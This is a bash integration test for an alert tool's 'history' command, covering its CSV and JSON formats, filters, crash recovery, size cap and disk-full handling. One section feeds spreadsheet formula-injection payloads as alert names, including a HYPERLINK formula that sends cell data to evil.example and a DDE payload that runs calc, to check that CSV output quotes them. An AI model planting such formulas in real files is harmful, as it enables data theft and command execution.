#!/usr/bin/env bash
# SPDX-License-Identifier: GPL-3.0-or-later
# The alert archive through the real program, headless, in temp XDG dirs: every kind of
# accepted line becomes a row that `torvane-alert history` prints in each format (CSV and
# JSON read back by Python's parsers) with and without a running instance; its options
# filter and refuse bad values; a search of any length works and a failed query is an error;
# a name that a spreadsheet would run as a formula is quoted in CSV; kill -9 in a storm
# leaves a database that passes integrity_check and holds a gapless run of the storm's
# alerts; a 1 MB cap keeps what fits and `status` counts what it trimmed; a read-only and a full
# disk (tmpfs, when this user may mount one) are said once and stop neither notices nor the
# history file.
set -euo pipefail
app=$1 sim=$2
source "$(dirname "$0")/../lib/session.sh"
private_work
fail() { echo "FAIL: $*"; echo "--- stdout"; tail -n 20 "$work/out" 2>/dev/null; echo "--- stderr"; cat "$work/err" 2>/dev/null; exit 1; }

user_session "$work"
unset DISPLAY WAYLAND_DISPLAY
export LANG=C.UTF-8 LC_ALL= LC_MESSAGES= XDG_STATE_HOME=$work/state
archive=$XDG_STATE_HOME/torvane-alert/archive/alerts.sqlite3
history=$XDG_STATE_HOME/torvane-alert/Nimbrel_HistoryLog.txt

start() { start_headless; }
stop() { stop_headless; }
s() { "$sim" --port "$port" --rate 0 "$@" >/dev/null; }
settle() { sleep 0.2; }
hist() { "$app" history "$@"; }

# 1. One line of each kind, a name with a comma, quotes and a non-ASCII byte sequence.
start
s attack --name Nimda.A --sid 1; settle
s attack --direction L2W --name 'Bad, "quoted" one' --sid 2; settle
s attack --direction L2W --name 'Bad, "quoted" one' --sid 2; settle  # a repeat: folds in
s block --name Code.Red --src 198.51.100.7:1234; settle
s unblock; settle
s message 'hello admin'; settle
[[ $(hist --format csv | python3 -c 'import csv,sys; print(len(list(csv.reader(sys.stdin))))') == 6 ]] ||
  fail "while running: $(hist)"
stop
for format in running stopped; do
  [[ $format == running ]] && start
  python3 - "$app" <<'PY' || fail "formats ($format)"
import csv, io, json, subprocess, sys
app = sys.argv[1]
def run(*args):
    return subprocess.run([app, "history", *args], check=True, capture_output=True).stdout.decode()
rows = list(csv.DictReader(io.StringIO(run("--format", "csv"), newline="")))
kinds = [(r["kind"], r["name"], r["count"]) for r in rows]
want = [("attack", "Nimda.A", "1"), ("virus", 'Bad, "quoted" one', "2"), ("block", "Code.Red", "1"),
        ("unblock", "", "1"), ("message", "[MORVESTAL]hello admin", "1")]
assert kinds == want, kinds
assert rows[2]["source"] == "198.51.100.7:1234" and rows[0]["router"] == "127.0.0.1", rows
assert all(r["withheld"] == "no" for r in rows)
js = json.loads(run("--format", "json"))
assert [(o["kind"], o["name"], str(o["count"])) for o in js] == want, js
assert js[1]["count"] == 2 and js[0]["withheld"] is False
text = run().splitlines()
assert len(text) == 5 and "Nimda.A" in text[0] and text[1].endswith("x2"), text
def kinds_of(*args):
    return [o["kind"] for o in json.loads(run("--format", "json", *args))]
cases = [
    (("--kind", "block"), ["block"]),
    (("--kind", "attack,virus"), ["attack", "virus"]),
    (("--kind", "unblock", "--kind", "message"), ["unblock", "message"]),
    (("--search", "QUOTED"), ["virus"]),
    (("--search", "198.51.100"), ["block"]),
    (("--search", "%"), []),
    (("--since", "1h"), ["attack", "virus", "block", "unblock", "message"]),
    (("--since", "2999-01-01"), []),
    (("--until", "2000-01-01 00:00"), []),
]
for args, expected in cases:
    assert kinds_of(*args) == expected, (args, kinds_of(*args))
for bad in (["--kind", "worm"], ["--since", "yesterday"], ["--until", "2009-13-01"], ["--format", "xml"]):
    p = subprocess.run([app, "history", *bad], capture_output=True)
    assert p.returncode == 2 and b"--help" in p.stderr, (bad, p)
PY
  [[ $format == running ]] && stop
done

# 1b. A search longer than SQLite's LIKE patterns may be (50,000 bytes) still searches, and a
#     query the database fails ends `history` with status 1 and the database's own words.
long=$(head -c 60000 /dev/zero | tr '\0' y)
sqlite3 "$archive" "UPDATE alerts SET name = 'x$long' WHERE kind = 'message'"
[[ $(hist --format csv --search "${long^^}" | python3 -c 'import csv,sys; print([r["kind"] for r in csv.DictReader(sys.stdin)])') == "['message']" ]] ||
  fail "a 60 KB search did not find its row"
sqlite3 "$archive" "ALTER TABLE alerts RENAME COLUMN sid TO sid_gone"
if hist --search Nimda >"$work/query.out" 2>"$work/query.err"; then fail "a failed query exited 0"; fi
grep -q 'no such column: sid' "$work/query.err" || fail "a failed query: $(cat "$work/query.err")"
[[ ! -s $work/query.out ]] || fail "a failed query printed rows"

# 2. Router text that a spreadsheet would run as a formula: the CSV cell starts with a quote
#    (read back by Python's parser); the text and JSON output keep it as it came.
rm -rf "$XDG_STATE_HOME"
start
formulas=('=HYPERLINK("http://evil.example/?"&A1,"Click")' "@SUM(1+1)*cmd|' /C calc'!A0" '+1-555-0100' '-2+3')
for i in "${!formulas[@]}"; do s attack --name "${formulas[$i]}" --sid $((i + 1)); settle; done
stop
python3 - "$app" "${formulas[@]}" <<'PY' || fail "formulas in CSV"
import csv, io, json, subprocess, sys
app, names = sys.argv[1], sys.argv[2:]
def run(*args):
    return subprocess.run([app, "history", *args], check=True, capture_output=True).stdout.decode()
rows = list(csv.DictReader(io.StringIO(run("--format", "csv"), newline="")))
assert [r["name"] for r in rows] == ["'" + n for n in names], rows
assert all(r[k][:1] not in ("=", "+", "-", "@") for r in rows for k in r), rows
assert [o["name"] for o in json.loads(run("--format", "json"))] == names
PY

# 3. kill -9 in a storm of distinct alerts: a whole database holding the storm's first
#    alerts without a gap, and the next start goes on writing it. The storm lasts 2 s; a gap
#    is the archive's fault only while the kernel dropped no UDP datagram meanwhile (a loaded
#    machine can), else the rows need only be the storm's, in order.
rcvbuf_errors() { awk '/^Udp:/ { if (seen) print $6; seen = 1 }' /proc/net/snmp; }
for delay in 0 0.6; do
  rm -rf "$XDG_STATE_HOME" "$XDG_DATA_HOME"
  start
  dropped_before=$(rcvbuf_errors)
  "$sim" --port "$port" --rate 10000 --count 20000 --distinct --sid 100000 attack >/dev/null &
  simpid=$!
  # The storm has begun to reach the archive before the clock of the kill starts.
  for _ in $(seq 200); do
    [[ -f $archive && $(sqlite3 -readonly "$archive" 'SELECT count(*) FROM alerts' 2>/dev/null || echo 0) -gt 0 ]] && break
    sleep 0.05
  done
  sleep "$delay"
  kill -9 "$pid"
  wait "$pid" 2>/dev/null || true
  pid=
  wait "$simpid" || true
  [[ $(sqlite3 "$archive" 'PRAGMA integrity_check') == ok ]] || fail "integrity_check after kill -9"
  read -r n first last < <(sqlite3 -separator ' ' "$archive" 'SELECT count(*), min(CAST(sid AS INTEGER)), max(CAST(sid AS INTEGER)) FROM alerts')
  if [[ $(rcvbuf_errors) == "$dropped_before" ]]; then
    [[ $n -gt 0 && $first == 100000 && $last == $((first + n - 1)) ]] ||
      fail "after kill -9 at $delay s: $n rows, sids $first..$last"
  else
    echo "the kernel dropped datagrams during the storm: rows checked for order only"
    [[ $n -gt 0 && $first -ge 100000 && $last -le 119999 && $last -ge $((first + n - 1)) ]] ||
      fail "after kill -9 at $delay s: $n rows, sids $first..$last"
    [[ $(sqlite3 "$archive" 'SELECT count(DISTINCT sid) FROM alerts') == "$n" ]] || fail "a storm alert archived twice"
  fi
  start
  s attack --name AfterCrash --sid 7; settle
  stop
  [[ $(sqlite3 "$archive" "SELECT count(*) FROM alerts WHERE name = 'AfterCrash'") == 1 ]] || fail "no row after restart"
  grep -q 'archive' "$work/err" && fail "archive complained after kill -9"
  echo "kill -9 $delay s after the first row: $n alerts archived, whole"
done

# 4. ArchiveMaxMB=1 under a storm of rows of about 350 bytes (about 2,000 fit): the oldest go
#    only down to the cap, and `status` counts them, so that rows left and rows trimmed add
#    up to the alerts accepted.
rm -rf "$XDG_STATE_HOME"
settings=$XDG_CONFIG_HOME/torvane-alert/settings.ini
cp "$settings" "$work/settings.saved"
echo 'ArchiveMaxMB=1' >>"$settings"
start
long=$(printf 'x%.0s' $(seq 150))
"$sim" --port "$port" --rate 5000 --count 12000 --distinct --sid 500000 --name "Cap.$long" attack >/dev/null
trimmed_and_left() {
  "$app" status >"$work/status"
  accepted=$(sed -n 's/^accepted: //p' "$work/status")
  trimmed=$(sed -n 's/^archive_trimmed: //p' "$work/status")
  left=$(sqlite3 "$archive" 'SELECT count(*) FROM alerts')
  [[ $accepted -gt 0 && $((trimmed + left)) -eq $accepted ]]
}
for _ in $(seq 100); do trimmed_and_left && break; sleep 0.1; done
trimmed_and_left || fail "status: archive_trimmed $trimmed + $left rows left != $accepted accepted"
stop
size=$(stat -c %s "$archive")
[[ $left -ge 1000 && $trimmed -gt 0 && $size -le $((1024 * 1024 + 65536)) && $size -ge $((700 * 1024)) ]] ||
  fail "at a 1 MB cap: $left rows left, $trimmed trimmed, $size bytes"
[[ $(sqlite3 "$archive" 'SELECT max(CAST(sid AS INTEGER)) FROM alerts') -ge $((500000 + accepted - 1)) ]] ||
  fail "the newest alerts did not stay"
echo "1 MB cap: $accepted alerts, $left rows left, $trimmed trimmed, $size bytes"
cp "$work/settings.saved" "$settings"

# 5. A read-only and a full disk for the archive's folder (tmpfs): said once; notices and the
#    history file beside it go on.
rm -rf "$XDG_STATE_HOME" "$XDG_DATA_HOME"
archive_dir=$(dirname "$archive"); mkdir -p "$archive_dir"
if mount -t tmpfs -o size=160k,mode=0700 tmpfs "$archive_dir" 2>/dev/null; then
  mounted=$archive_dir
  mount -o remount,ro "$archive_dir"
  start
  for i in 1 2 3; do s attack --name "RO$i" --sid "$i"; settle; done
  stop
  [[ $(grep -c 'alert archive cannot be kept' "$work/err") -eq 1 ]] || fail "read-only disk not said once"
  [[ $(grep -c 'RO' "$work/out") -eq 3 ]] || fail "notices stopped on a read-only disk"
  [[ $(grep -c 'RO' "$history") -eq 3 ]] || fail "history file stopped on a read-only disk"

  mount -o remount,rw "$archive_dir"
  rm -f "$history"
  start
  long=$(printf 'x%.0s' $(seq 400))
  for i in $(seq 40); do s attack --name "Full$i.$long" --sid "$i" --count 10 --distinct; done
  settle; settle
  stop
  [[ $(grep -c 'alert archive cannot be kept' "$work/err") -eq 1 ]] || fail "full disk not said once"
  [[ $(grep -c 'Full' "$work/out") -eq 400 ]] || fail "notices stopped on a full disk"
  [[ $(grep -c . "$history") -eq 100 ]] || fail "history file stopped on a full disk"
  [[ $(sqlite3 "$archive" 'PRAGMA integrity_check') == ok ]] || fail "integrity_check on a full disk"
  echo "full disk: $(hist --format csv | tail -n +2 | wc -l) of 400 alerts archived"
  umount "$archive_dir"; mounted=
else
  echo "read-only and full disk: skipped (this user may not mount a tmpfs)"
fi
echo ok
